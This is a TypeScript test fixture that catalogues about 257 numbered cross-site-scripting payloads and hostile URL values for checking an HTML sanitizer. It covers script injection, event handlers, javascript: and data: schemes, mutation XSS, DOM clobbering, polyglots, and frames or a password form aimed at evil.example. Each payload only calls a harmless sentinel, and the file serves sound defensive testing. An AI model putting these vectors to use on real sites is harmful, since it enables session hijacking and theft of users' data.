// Known markup-attack vectors, written so that each one, if it ever ran, reports
// itself: every payload is a function of its number n and calls one of the
// sentinels that hostile.ts installs (top.__xssHit(n), alert(n), confirm(n),
// prompt(n) or top.__xss=n).

type Payload = (n: number) => string

/**
 * The result is source text for the page to run, not a call made here: hit(7) gives
 * top.__xssHit(7). It goes through top because armSentinels gives each frame a hit list of its
 * own, while xssHits reads the main frame's. The text holds no space, quote or angle bracket, so
 * the same call fits an unquoted attribute, a quoted one or a script string. Adding one of those
 * characters would cut many payloads short and change what they test.
 */
const hit = (n: number) => `top.__xssHit(${n})`

/** Every character as a decimal character reference, with or without the ";" and zero padding. */
const decimal = (text: string, pad = 0, end = ';') =>
  [...text].map((c) => `&#${String(c.codePointAt(0)).padStart(pad, '0')}${end}`).join('')
/**
 * Like decimal, but in base 16 and with the closing semicolon fixed: the letter t, code 116, comes
 * out as 74. Spreading the string walks whole code points, so codePointAt(0) reads a complete
 * character; the fallback to 0 is there for the type, since a spread yields no empty strings. The
 * HTML parser decodes such references in attribute values before a handler or an address is read,
 * so the encoded form means the same as the plain one.
 */
const hex = (text: string) => [...text].map((c) => `&#x${(c.codePointAt(0) ?? 0).toString(16)};`).join('')
/**
 * Encodes the UTF-8 bytes of the text, for payloads that decode it in the page with atob or
 * through a base64 data address; "top" becomes dG9w. The result has no quotes or spaces, so it can
 * stand inside a quoted script string within an unquoted attribute. Keep the input to ASCII: atob
 * gives back one character per byte, so a longer UTF-8 sequence would not come back as the same
 * text.
 */
const base64 = (text: string) => Buffer.from(text).toString('base64')
/**
 * An address that runs the call when it is followed: js(7) gives javascript:top.__xssHit(7).
 * Payloads that vary the spelling of the scheme write their own prefix and add hit(n) to it. Such
 * an address may sit in the page without running, so markupOffences also looks for the scheme in
 * the attributes themselves.
 */
const js = (n: number) => `javascript:${hit(n)}`

const SCRIPTS: Payload[] = [
  (n) => `<script>${hit(n)}</script>`,
  (n) => `<SCRIPT>${hit(n)}</SCRIPT>`,
  (n) => `<ScRiPt>alert(${n})</sCrIpT>`,
  (n) => `<script type="text/javascript">${hit(n)}</script>`,
  (n) => `<script type="module">${hit(n)}</script>`,
  (n) => `<script src="data:text/javascript,${hit(n)}"></script>`,
  (n) => `<script src=data:,${hit(n)}></script>`,
  (n) => `<script/src="data:,${hit(n)}"></script>`,
  (n) => `<script/xss>${hit(n)}</script>`,
  (n) => `<<script>${hit(n)}//<</script>`,
  (n) => `<scr<script>ipt>${hit(n)}</scr</script>ipt>`,
  (n) => `"><script>${hit(n)}</script>`,
  (n) => `'><script>${hit(n)}</script>`,
  (n) => `</title><script>${hit(n)}</script>`,
  (n) => `</textarea><script>${hit(n)}</script>`,
  (n) => `</p></div></figure><script>${hit(n)}</script>`,
  (n) => `<script\n>${hit(n)}</script\n>`,
  (n) => `<script>eval('${hit(n)}')</script>`,
  (n) => `<script>setTimeout("${hit(n)}")</script>`,
  (n) => `<script>\\u0074op.__xssHit(${n})</script>`,
  (n) => `<script>eval(atob('${base64(hit(n))}'))</script>`,
  (n) => `<script>top['__xss'+'Hit'](${n})</script>`,
  (n) => `<svg><script>${hit(n)}</script></svg>`,
  (n) => `<svg><script href="data:,${hit(n)}"/></svg>`,
  (n) => `<svg><script xlink:href="data:,${hit(n)}"></script></svg>`,
  (n) => `<math><script>${hit(n)}</script></math>`,
  (n) => `<noscript><script>${hit(n)}</script></noscript>`,
  (n) => `<div><script>document.write('<img src=x onerror=${hit(n)}>')</script></div>`,
  (n) => `<script>/*</script><img src=x onerror=${hit(n)}>*/</script>`,
  (n) => `<SCRIPT SRC="data:text/javascript;base64,${base64(hit(n))}"></SCRIPT>`,
]

/**
 * Payload numbers 30 to 55. Most use an image address that fails to load, so the error handler
 * fires with no user action; expectNoAttack pauses for 100 ms to let such handlers report. The
 * confirm and prompt entries arrive as text such as confirm(43), which xssHits passes on
 * undecoded. The entry that assigns top.__xss is number 45 and must not become number 0, because 0
 * is the value xssHits reads as "not set". The entry ending in two slashes has no closing bracket:
 * the slashes turn whatever follows in the attribute into a script comment.
 */
const IMAGE_EVENTS: Payload[] = [
  (n) => `<img src=x onerror=${hit(n)}>`,
  (n) => `<IMG SRC=x OnErRoR=${hit(n)}>`,
  (n) => `<img src onerror=alert(${n})>`,
  (n) => `<img src=x onerror="${hit(n)}"/>`,
  (n) => `<img src=x onerror='${hit(n)}'>`,
  (n) => `<img src=x onerror  =  ${hit(n)} >`,
  (n) => `<img/src="x"/onerror=${hit(n)}>`,
  (n) => `<img src=x:y onerror=${hit(n)}>`,
  (n) => `<img src=x onerror=${decimal(hit(n))}>`,
  (n) => `<img src=x onerror="${hex(hit(n))}">`,
  (n) => `<img src=x onerror=\\u0074op.__xssHit(${n})>`,
  (n) => `<img src=x onerror=eval(atob('${base64(hit(n))}'))>`,
  (n) => `<img src=x onerror=top['__xssHit'](${n})>`,
  (n) => `<img src=x onerror=confirm(${n})>`,
  (n) => `<img src=x onerror=prompt(${n})>`,
  (n) => `<img src=x onerror=top.__xss=${n}>`,
  (n) => `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload=${hit(n)}>`,
  (n) => `<img src=x onmouseover=${hit(n)} style="display:block;width:100%;height:400px">`,
  (n) => `<img src=x tabindex=0 onfocus=${hit(n)} autofocus>`,
  (n) => `<img """><script>${hit(n)}</script>">`,
  (n) => `<img src="x\` \`<script>${hit(n)}</script>"\` \`>`,
  (n) => `<img src=x onerror=${hit(n)}//`,
  (n) => `<img src=1 style="x" onerror="${hit(n)}" alt="">`,
  (n) => `<image src=x onerror=${hit(n)}>`,
  (n) => `<picture><source srcset=x onerror=${hit(n)}><img src=x></picture>`,
  (n) => `<input type=image src=x onerror=${hit(n)}>`,
]

/**
 * Handlers on other elements, payload numbers 56 to 107. Some fire by themselves (load, focus
 * through autofocus, the start of an SVG animation), while others need a click, a pointer or a
 * scroll that expectNoAttack does not perform. For those the sentinels stay quiet, and the check
 * in markupOffences for attribute names beginning with "on" is what finds them. The animationstart
 * entry fires only where the page defines keyframes named spin.
 */
const OTHER_EVENTS: Payload[] = [
  (n) => `<svg onload=${hit(n)}>`,
  (n) => `<svg/onload=${hit(n)}>`,
  (n) => `<SVG ONLOAD=alert(${n})></SVG>`,
  (n) => `<svg xmlns="http://www.w3.org/2000/svg"><g onload="${hit(n)}"/></svg>`,
  (n) => `<svg><animate onbegin=${hit(n)} attributeName=x dur=1s>`,
  (n) => `<svg><set onbegin=${hit(n)} attributename=x to=1>`,
  (n) => `<svg><animatetransform onbegin=${hit(n)} attributeName=transform>`,
  (n) => `<svg><animatemotion onbegin=${hit(n)} dur=1s>`,
  (n) => `<svg><discard onbegin=${hit(n)}>`,
  (n) => `<svg><image href=x onerror=${hit(n)}>`,
  (n) => `<svg><foreignObject><img src=x onerror=${hit(n)}></foreignObject></svg>`,
  (n) => `<svg><desc><img src=x onerror=${hit(n)}></desc></svg>`,
  (n) => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${hit(n)}</handler></svg>`,
  (n) => `<body onload=${hit(n)}>`,
  (n) => `<body onpageshow=${hit(n)}>`,
  (n) => `<BODY ONRESIZE=${hit(n)}>`,
  (n) => `<html><body onfocus=${hit(n)}>`,
  (n) => `<frameset onload=${hit(n)}>`,
  (n) => `<iframe onload=${hit(n)}>`,
  (n) => `<iframe src="https://www.youtube.com/embed/abcdefghijk" onload=${hit(n)}></iframe>`,
  (n) => `<details open ontoggle=${hit(n)}>`,
  (n) => `<details ontoggle=${hit(n)} open><summary>x</summary></details>`,
  (n) => `<video src=x onerror=${hit(n)}></video>`,
  (n) => `<video onloadstart=${hit(n)} src=x>`,
  (n) => `<video><source onerror=${hit(n)}></video>`,
  (n) => `<video poster=x oncanplay=${hit(n)}><source src=x></video>`,
  (n) => `<audio src=x onerror=${hit(n)}>`,
  (n) => `<audio controls autoplay onplay=${hit(n)}><source src=x></audio>`,
  (n) => `<marquee onstart=${hit(n)}>x</marquee>`,
  (n) => `<marquee loop=1 width=0 onfinish=${hit(n)}>x</marquee>`,
  (n) => `<input onfocus=${hit(n)} autofocus>`,
  (n) => `<input autofocus onblur=${hit(n)}><input autofocus>`,
  (n) => `<select autofocus onfocus=${hit(n)}>`,
  (n) => `<textarea autofocus onfocus=${hit(n)}>`,
  (n) => `<keygen autofocus onfocus=${hit(n)}>`,
  (n) => `<div contenteditable autofocus onfocus=${hit(n)}>x</div>`,
  (n) => `<button autofocus onfocus=${hit(n)}>x</button>`,
  (n) => `<object data=x onerror=${hit(n)}></object>`,
  (n) => `<style onload=${hit(n)}></style>`,
  (n) => `<link rel=stylesheet href=x onload=${hit(n)} onerror=${hit(n)}>`,
  (n) => `<div style="animation-name:spin;animation-duration:1s" onanimationstart=${hit(n)}>x</div>`,
  (n) => `<div onpointerenter=${hit(n)} style="position:fixed;inset:0">x</div>`,
  (n) => `<a onmouseover=${hit(n)} href=#>x</a>`,
  (n) => `<a href="#" onclick="${hit(n)}">x</a>`,
  (n) => `<p onclick=${hit(n)}>x</p>`,
  (n) => `<bdo onmouseover=${hit(n)}>x</bdo>`,
  (n) => `<x onclick=${hit(n)}>click</x>`,
  (n) => `<custom-tag tabindex=1 autofocus onfocus=${hit(n)}>x</custom-tag>`,
  (n) => `<table background=x onerror=${hit(n)}><td>x</td></table>`,
  (n) => `<form onsubmit=${hit(n)}><input type=submit></form>`,
  (n) => `<track src=x onerror=${hit(n)}>`,
  (n) => `<div onwheel=${hit(n)} onscroll=${hit(n)} style="overflow:auto;height:10px">x<br>y</div>`,
]

/**
 * Payload numbers 108 to 177. The spellings rely on two decoding steps: the HTML parser resolves
 * character references, then the URL parser drops tabs and newlines and trims leading control
 * characters and spaces. With padding 7 and no semicolon, decimal writes the letter j as 0000106,
 * and the ampersand of the next reference ends the number. In the entry with two slashes and %0a,
 * the slashes open a script comment and the decoded newline closes it before the call. Map names
 * and SVG ids carry n, so that pairs stay matched when several payloads share a page.
 */
const URLS: Payload[] = [
  (n) => `<a href="${js(n)}">x</a>`,
  (n) => `<a href="JaVaScRiPt:${hit(n)}">x</a>`,
  (n) => `<a href=" javascript:${hit(n)}">x</a>`,
  (n) => `<a href="\tjavascript:${hit(n)}">x</a>`,
  (n) => `<a href="java\tscript:${hit(n)}">x</a>`,
  (n) => `<a href="java&#x09;script:${hit(n)}">x</a>`,
  (n) => `<a href="jav&#x0A;ascript:${hit(n)}">x</a>`,
  (n) => `<a href="&#14;javascript:${hit(n)}">x</a>`,
  (n) => `<a href="&#x20;javascript:${hit(n)}">x</a>`,
  (n) => `<a href="javas&#99;ript:${hit(n)}">x</a>`,
  (n) => `<a href="javascript&colon;${hit(n)}">x</a>`,
  (n) => `<a href="javascript&#58;${hit(n)}">x</a>`,
  (n) => `<a href="javascript&#x3A;${hit(n)}">x</a>`,
  (n) => `<a href="${decimal(js(n))}">x</a>`,
  (n) => `<a href="${decimal(js(n), 7, '')}">x</a>`,
  (n) => `<a href="${hex(js(n))}">x</a>`,
  (n) => `<a href="javascript://%0a${hit(n)}">x</a>`,
  (n) => `<a href="javascript:${hit(n)}" target="_blank">x</a>`,
  (n) => `<a href="vbscript:msgbox(${n})">x</a>`,
  (n) => `<a href="VBScript:alert(${n})">x</a>`,
  (n) => `<a href="data:text/html,<script>${hit(n)}</script>">x</a>`,
  (n) => `<a href="data:text/html;base64,${base64(`<script>${hit(n)}</script>`)}">x</a>`,
  (n) => `<a href="DATA:TEXT/HTML,<img src=x onerror=${hit(n)}>">x</a>`,
  (n) => `<a href="data:image/svg+xml,<svg onload=${hit(n)}>">x</a>`,
  (n) => `<a href="%6A%61%76%61%73%63%72%69%70%74:${hit(n)}">x</a>`,
  (n) => `<map name=m${n}><area href="${js(n)}" shape=default></map><img usemap=#m${n} src=x>`,
  (n) => `<iframe src="${js(n)}"></iframe>`,
  (n) => `<iframe src="data:text/html,<script>parent.__xssHit(${n})</script>"></iframe>`,
  (n) => `<iframe srcdoc="<script>parent.__xssHit(${n})</script>"></iframe>`,
  (n) => `<iframe srcdoc="&lt;img src=x onerror=parent.__xssHit(${n})&gt;"></iframe>`,
  (n) => `<iframe src="https://www.youtube.com/embed/abcdefghijk" srcdoc="<script>parent.__xssHit(${n})</script>"></iframe>`,
  (n) => `<iframe src="//evil.example/${n}"></iframe>`,
  (n) => `<iframe src="http://localhost/${n}"></iframe>`,
  (n) => `<iframe src=" https://evil.example/${n}" sandbox="allow-scripts allow-top-navigation"></iframe>`,
  (n) => `<IFRAME SRC="javascript:${hit(n)}"></IFRAME>`,
  (n) => `<frame src="${js(n)}">`,
  (n) => `<form action="${js(n)}"><input type=submit></form>`,
  (n) => `<form><button formaction="${js(n)}">x</button></form>`,
  (n) => `<button formaction="${js(n)}">x</button>`,
  (n) => `<input type=submit formaction="${js(n)}">`,
  (n) => `<input type=image formaction="${js(n)}" src=x>`,
  (n) => `<isindex action="${js(n)}" type=image>`,
  (n) => `<object data="${js(n)}"></object>`,
  (n) => `<object data="data:text/html,<script>parent.__xssHit(${n})</script>"></object>`,
  (n) => `<embed src="${js(n)}">`,
  (n) => `<embed src="data:text/html;base64,${base64(`<script>parent.__xssHit(${n})</script>`)}">`,
  (n) => `<svg><a xlink:href="${js(n)}"><text x=20 y=20>x</text></a></svg>`,
  (n) => `<svg><a href="${js(n)}"><circle r=40 /></a></svg>`,
  (n) => `<svg><a><animate attributeName=href values=${js(n)} /><text x=20 y=20>x</text></a></svg>`,
  (n) => `<svg><animate xlink:href=#x${n} attributeName=href values=${js(n)} /><a id=x${n}><text x=20 y=20>x</text></a></svg>`,
  (n) => `<svg><set attributeName=href to=${js(n)} /></svg>`,
  (n) => `<svg><image xlink:href="${js(n)}"/></svg>`,
  (n) => `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${hit(n)}'/></svg>#x"/></svg>`,
  (n) => `<svg><feImage href="${js(n)}"/></svg>`,
  (n) => `<math href="${js(n)}">x</math>`,
  (n) => `<math><maction actiontype="statusline" xlink:href="${js(n)}">x</maction></math>`,
  (n) => `<img src="${js(n)}">`,
  (n) => `<img srcset="${js(n)} 1x">`,
  (n) => `<img dynsrc="${js(n)}" lowsrc="${js(n)}">`,
  (n) => `<video poster="${js(n)}"></video>`,
  (n) => `<table background="${js(n)}"><td background="${js(n)}">x</td></table>`,
  (n) => `<blockquote cite="${js(n)}">x</blockquote>`,
  (n) => `<a href="${js(n)}" ping="${js(n)}">x</a>`,
  (n) => `<portal src="${js(n)}"></portal>`,
  (n) => `<base href="javascript:${hit(n)}//">`,
  (n) => `<base href="https://evil.example/${n}/">`,
  (n) => `<meta http-equiv="refresh" content="0;url=${js(n)}">`,
  (n) => `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${hit(n)}</script>">`,
  (n) => `<meta http-equiv="set-cookie" content="x${n}=1">`,
  (n) => `<link rel=import href="data:text/html,<script>${hit(n)}</script>">`,
]

/**
 * Styles and style sheets, payload numbers 178 to 187. Current browsers run no script from
 * expression(), behavior or -moz-binding, so a quiet sentinel says little about these entries. In
 * the escaped one, the doubled backslash leaves \65 in the style, which CSS reads as the letter e,
 * giving expression again. The last entry calls no sentinel at all: it is a fixed layer that
 * covers the window.
 */
const CSS: Payload[] = [
  (n) => `<div style="background-image:url(${js(n)})">x</div>`,
  (n) => `<div style="width:expression(${hit(n)})">x</div>`,
  (n) => `<div style="x:\\65xpression(${hit(n)})">x</div>`,
  (n) => `<div style="behavior:url(#default#time2)" onbegin=${hit(n)}>x</div>`,
  (n) => `<div style="-moz-binding:url(data:text/xml,${n})">x</div>`,
  (n) => `<style>@import "${js(n)}";</style>`,
  (n) => `<style>body{background:url("${js(n)}")}</style>`,
  (n) => `<link rel="stylesheet" href="${js(n)}">`,
  (n) => `<svg><style>@import'data:,*{x:expression(${hit(n)})}'</style></svg>`,
  (n) => `<div style="position:fixed;inset:0;z-index:99999;background:red">overlay ${n}</div>`,
]

// Markup that the parser re-reads differently once serialised (mutation XSS), and
// raw-text elements that hide markup from a naive filter.
const MUTATIONS: Payload[] = [
  (n) => `<noscript><p title="</noscript><img src=x onerror=${hit(n)}>">`,
  (n) => `<noscript><style></noscript><img src=x onerror=${hit(n)}>`,
  (n) => `<title><img title="</title><img src=x onerror=${hit(n)}>"></title>`,
  (n) => `<textarea><img title="</textarea><img src=x onerror=${hit(n)}>"></textarea>`,
  (n) => `<style><img title="</style><img src=x onerror=${hit(n)}>"></style>`,
  (n) => `<xmp><img title="</xmp><img src=x onerror=${hit(n)}>"></xmp>`,
  (n) => `<noembed><img title="</noembed><img src=x onerror=${hit(n)}>"></noembed>`,
  (n) => `<noframes><img title="</noframes><img src=x onerror=${hit(n)}>"></noframes>`,
  (n) => `<iframe><img title="</iframe><img src=x onerror=${hit(n)}>"></iframe>`,
  (n) => `<template><img src=x onerror=${hit(n)}></template>`,
  (n) => `<template><script>${hit(n)}</script></template>`,
  (n) => `<template><style></template><img src=x onerror=${hit(n)}></style>`,
  (n) => `<svg></p><style><a id="</style><img src=1 onerror=${hit(n)}>">`,
  (n) => `<svg><style><img src=x onerror=${hit(n)}></style></svg>`,
  (n) => `<svg><p><style><img src=x onerror=${hit(n)}></style></p></svg>`,
  (n) => `<math><mtext><table><mglyph><style><img src=x onerror=${hit(n)}>`,
  (n) => `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${hit(n)}&gt;">`,
  (n) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${hit(n)}>`,
  (n) => `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${hit(n)}></style></annotation-xml></math>`,
  (n) => `<math><mi><img src=x onerror=${hit(n)}></mi></math>`,
  (n) => `<svg><![CDATA[><img src=x onerror=${hit(n)}>]]></svg>`,
  (n) => `<math><![CDATA[</math><img src=x onerror=${hit(n)}>]]>`,
  (n) => `<!--><img src=x onerror=${hit(n)}>-->`,
  (n) => `<!--<img src="--><img src=x onerror=${hit(n)}//">`,
  (n) => `<? foo="><script>${hit(n)}</script>">`,
  (n) => `<![if]><img src=x onerror=${hit(n)}><![endif]>`,
  (n) => `<a title="<img src=x onerror=${hit(n)}>">x</a>`,
  (n) => `<table><caption><svg><style><img src=x onerror=${hit(n)}></style></svg></caption></table>`,
  (n) => `<select><template><style><img src=x onerror=${hit(n)}></style></template></select>`,
  (n) => `<svg><foreignobject><p><style><img src=x onerror=${hit(n)}></style></p></foreignobject></svg>`,
  (n) => `<div id="x"><svg><title><img src=x onerror=${hit(n)}></title></svg></div>`,
  (n) => `<table><tr><td><svg><style><a title="</style><img src=x onerror=${hit(n)}>">`,
  (n) => `<svg><style>&lt;img src=x onerror=${hit(n)}&gt;</style></svg>`,
  (n) => `&lt;img src=x onerror=${hit(n)}&gt;`,
  (n) => `&#60;script&#62;${hit(n)}&#60;/script&#62;`,
  (n) => `{{constructor.constructor('${hit(n)}')()}}`,
  (n) => `<div v-html="'<img src=x onerror=${hit(n)}>'" v-on:click="${hit(n)}" @mouseover="${hit(n)}">x</div>`,
]

// Ids and names that, left in, would stand for globals and document members.
const CLOBBERING: Payload[] = [
  () => `<img name="cookie"><img id="cookie">`,
  () => `<a id="location" href="https://evil.example/">x</a>`,
  () => `<img name="getElementById"><img name="querySelector">`,
  () => `<a id="__proto__">x</a><img name="__proto__">`,
  () => `<img name="body"><img name="documentElement"><img name="defaultView">`,
  () => `<img name="currentScript" src="data:,x"><img name="activeElement">`,
  () => `<a id="constructor">x</a><a id="hasOwnProperty">x</a>`,
  (n) => `<a id="twttr"></a><a id="twttr" name="widgets" href="${js(n)}">x</a>`,
  () => `<a id="instgrm"></a><a id="instgrm" name="Embeds">x</a>`,
  () => `<img name="googletag"><a id="googletag">x</a>`,
  () => `<a id="dataLayer">x</a><img name="dataLayer">`,
  () => `<a id="OneSignal">x</a><a id="plugins">x</a><a id="Capacitor">x</a>`,
  () => `<a id="__xssHit">x</a><a id="alert">x</a><a id="__embedCalls">x</a>`,
  () => `<div id="app">x</div><div id="twitter-embed-script">x</div>`,
  () => `<img name="attributes"><img name="nodeName"><img name="parentNode">`,
  () => `<form id="f"><input name="action"><input name="attributes"></form>`,
]

/**
 * Payload numbers 241 to 256: strings that close several contexts at once, then links, forms and
 * fields that run nothing. The latter ignore n because they have no call to report; markupOffences
 * has to find them. It trims and lowercases the target before comparing, so " _blank " counts as a
 * new window, as does a name like "other", and each is reported unless rel contains the word
 * noopener. A rel of "opener" does not match, since whole words are compared.
 */
const POLYGLOTS: Payload[] = [
  (n) =>
    `jaVasCript:/*-/*\`/*\\\`/*'/*"/**/(/* */oNcliCk=${hit(n)} )//%0D%0A%0d%0a//</stYle/</titLe/</teXtarEa/</scRipt/--!>\\x3csVg/<sVg/oNloAd=${hit(n)}//>\\x3e`,
  (n) => `'"--></style></script><svg onload=${hit(n)}>`,
  (n) => `"><img src=x onerror=${hit(n)}>`,
  (n) => `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+${hit(n)}//'>`,
  (n) => `<<SCRIPT>${hit(n)}//<</SCRIPT>`,
  (n) => `<img src="x" alt="'"><script>${hit(n)}</script>`,
  (n) => `</script><script>${hit(n)}</script>`,
  (n) => `<a href="https://safe.example/">x</a><script>${hit(n)}</script>`,
  () => `<a href="https://evil.example/" target="_blank">new window</a>`,
  () => `<a href="https://evil.example/" target="_BLANK" rel="opener">new window</a>`,
  () => `<a href="https://evil.example/" target=" _blank ">new window</a>`,
  () => `<a href="https://evil.example/" target="other">named window</a>`,
  () => `<a href="https://evil.example/" target="_new" rel="nofollow">new window</a>`,
  () => `<map name="mm"><area href="https://evil.example/" target="_blank" shape="default"></map>`,
  () => `<form action="https://evil.example/" target="_blank"><input type="password" name="pw"></form>`,
  () => `<input type="password" name="password" placeholder="Your password">`,
]

/**
 * The order here fixes the numbers, since a payload's number is its index among these 257 entries.
 * Adding one to an earlier group shifts all later numbers, so a test that names a number or a
 * range would then cover other payloads. The length has to stay at or below ADDRESS_HITS_FROM;
 * beyond that, describeHit would take a payload's hit for an address.
 */
export const PAYLOADS: readonly Payload[] = [
  ...SCRIPTS,
  ...IMAGE_EVENTS,
  ...OTHER_EVENTS,
  ...URLS,
  ...CSS,
  ...MUTATIONS,
  ...CLOBBERING,
  ...POLYGLOTS,
]

/** Payload number n (wrapping round the list), reporting itself as n. */
export function payload(n: number): string {
  // The remainder is used both to pick the entry and as the number it reports, so a hit leads back
  // to the same entry. With 257 entries, payload(300) picks index 43, the confirm payload, and
  // writes 43 into it. n must be a whole number from 0 up: a negative remainder finds no entry,
  // and calling it throws.
  return PAYLOADS[n % PAYLOADS.length](n % PAYLOADS.length)
}

/** The payloads from number `from` on, `count` of them, joined into one body. */
export function payloadRun(from: number, count: number): string {
  // Numbers wrap at the end of the list: payloadRun(255, 4) holds payloads 255, 256, 0 and 1, and
  // a count of 0 gives an empty string. The p elements do not isolate their contents. An unclosed
  // textarea, for one, takes the payloads after it as plain text until something closes it, so
  // what a payload does can depend on its neighbours and therefore on where the run starts.
  return Array.from({ length: count }, (_, i) => `<p>${payload(from + i)}</p>`).join('\n')
}

/** Address values that must never become a link or a source, for fields that hold an address. */
export const HOSTILE_ADDRESSES: readonly Payload[] = [
  (n) => js(n),
  (n) => `JavaScript:${hit(n)}`,
  (n) => ` javascript:${hit(n)}`,
  (n) => `\tjava\nscript:${hit(n)}`,
  (n) => `\u0001javascript:${hit(n)}`,
  (n) => `javascript:${hit(n)}//https://www.glenvarra.ie/x.jpg`,
  (n) => `vbscript:msgbox(${n})`,
  (n) => `data:text/html,<script>${hit(n)}</script>`,
  (n) => `data:text/html;base64,${base64(`<script>${hit(n)}</script>`)}`,
  (n) => `"><img src=x onerror=${hit(n)}>`,
]

/** Hit numbers of the hostile addresses start here, apart from the payloads'. */
export const ADDRESS_HITS_FROM = 10_000

/** Hostile address number n (wrapping round the list), reporting itself as ADDRESS_HITS_FROM + its index. */
export function hostileAddress(n: number): string {
  // Worked out once, because the same index must choose the address and form its hit number. With
  // ten addresses, n = 23 gives index 3, the one with a tab and a newline in its scheme. As with
  // payload, n must not be negative.
  const index = n % HOSTILE_ADDRESSES.length
  // The offset keeps the two lists apart once only a number is left: address 3 reports 10003,
  // while payload 3 reports 3.
  return HOSTILE_ADDRESSES[index](ADDRESS_HITS_FROM + index)
}

/** What a reported hit number stands for, for failure messages. */
export function describeHit(n: number): string {
  // xssHits calls this for hits made up of digits alone. The text is rebuilt from the number,
  // which works because both builders return the same string for the same number: 10003 becomes
  // hostileAddress(3), and 45 becomes payload(45). The boundary belongs to the addresses, so 10000
  // is the first of them.
  return n >= ADDRESS_HITS_FROM
    ? `address ${hostileAddress(n - ADDRESS_HITS_FROM)}`
    : `payload ${n}: ${payload(n)}`
}
